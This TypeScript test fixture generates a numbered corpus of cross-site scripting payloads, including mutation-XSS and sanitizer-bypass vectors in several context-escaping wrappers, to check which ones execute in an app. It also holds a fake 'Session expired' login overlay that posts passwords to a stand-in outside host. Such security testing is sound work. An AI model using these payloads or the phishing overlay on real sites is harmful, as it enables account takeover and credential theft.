// Markup-injection payloads. Every one that manages to run calls `window.__xssHit(n)` with its own number, so a
// test can tell which got through; a payload shown as text leaves its characters visible instead.

const vectors: readonly ((hit: string) => string)[] = [
  (h) => `<script>${h}</script>`,
  (h) => `<img src=x onerror="${h}">`,
  (h) => `<img src="x" onerror=${h}>`,
  (h) => `<svg onload="${h}"></svg>`,
  (h) => `<svg><script>${h}</script></svg>`,
  (h) => `<body onload="${h}">`,
  (h) => `<iframe srcdoc="<script>parent.${h}</script>"></iframe>`,
  (h) => `<iframe src="javascript:parent.${h}"></iframe>`,
  (h) => `<a href="javascript:${h}" id="xss-link">link</a>`,
  (h) => `<details open ontoggle="${h}">x</details>`,
  (h) => `<video src=x onerror="${h}"></video>`,
  (h) => `<audio src=x onerror="${h}"></audio>`,
  (h) => `<input autofocus onfocus="${h}">`,
  (h) => `<select autofocus onfocus="${h}"></select>`,
  (h) => `<textarea autofocus onfocus="${h}"></textarea>`,
  (h) => `<marquee onstart="${h}">x</marquee>`,
  (h) => `<object data="javascript:${h}"></object>`,
  (h) => `<embed src="javascript:${h}">`,
  (h) => `<math><mtext><table><mglyph><style><img src=x onerror="${h}">`,
  (h) => `<noscript><p title="</noscript><img src=x onerror=${h}>">`,
  (h) => `<style>@import 'javascript:${h}';</style>`,
  (h) => `<div style="background:url(javascript:${h})">x</div>`,
  (h) => `<form><button formaction="javascript:${h}">x</button></form>`,
  (h) => `<isindex type=image src=1 onerror=${h}>`,
  (h) => `<img src=x:x onerror=${h}//`,
  (h) => `<svg><animate onbegin=${h} attributeName=x dur=1s>`,
  (h) => `<svg><a xlink:href="javascript:${h}"><text x="20" y="20">x</text></a></svg>`,
  (h) => `<base href="javascript:${h}//">`,
  (h) => `<link rel=import href="data:text/html,<script>${h}</script>">`,
  (h) => `<meta http-equiv="refresh" content="0;url=javascript:${h}">`,
  (h) => `<template><img src=x onerror=${h}></template><img src=x onerror=${h}>`,
  (h) => `<img src="x" onerror="&#${'x'}61;&#${'x'}6C;${h}">`,
  (h) => `<scr<script>ipt>${h}</scr</script>ipt>`,
  (h) => `<IMG SRC=x ONERROR=${h}>`,
  (h) => `<img src=x onerror=${h.replace('(', '`').replace(')', '`')}>`,
  (h) => `<a href="jav&#x09;ascript:${h}" id="xss-link">link</a>`,
  (h) => `<a href=" &#106;avascript:${h}" id="xss-link">link</a>`,
  (h) => `<svg><a href="javascript:${h}"><text x="20" y="20">x</text></a></svg>`,
  (h) => `<form action="javascript:${h}"><input type="submit"></form>`,
  (h) => `<svg></p><style><a id="</style><img src=1 onerror=${h}>">`,
  (h) => `<svg><style><img src=x onerror=${h}></style></svg>`,
  (h) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${h} src=1>">`,
  (h) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${h}>`,
  (h) => `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${h}>">`,
  (h) => `<noscript><style></noscript><img src=x onerror=${h}>`,
  (h) => `<xmp><p title="</xmp><img src=x onerror=${h}>">`,
  (h) => `<title><img src=x onerror=${h}></title>`,
  (h) => `<!--><img src=x onerror=${h}>-->`,
  (h) => `<svg><![CDATA[><img src=x onerror=${h}>]]></svg>`,
];

const wrappers: readonly ((vector: string) => string)[] = [
  (v) => v,
  (v) => `"><${v.slice(1)}`,
  (v) => `'>${v}`,
  (v) => `</textarea></title></style>${v}`,
];

export interface Payload {
  readonly id: number;
  readonly text: string;
}

/** The corpus: every vector in every wrapper, each with its own number. */
export const payloads: readonly Payload[] = wrappers.flatMap((wrap, w) =>
  vectors.map((vector, v) => {
    const id = w * vectors.length + v + 1;
    return { id, text: wrap(vector(`window.__xssHit(${id})`)) };
  }),
);

/**
 * A screen of its own drawn over the app: a full-screen layer holding a login form that posts the password to
 * another host, and a link that leads the whole app away.
 */
export const FAKE_LOGIN =
  '<div style="position:fixed;inset:0;background:#fff"><form action="http://elsewhere.example/"><p>Session expired</p>' +
  '<input type=password name=p><button>Sign in</button></form><a href="http://elsewhere.example/">help</a></div>';
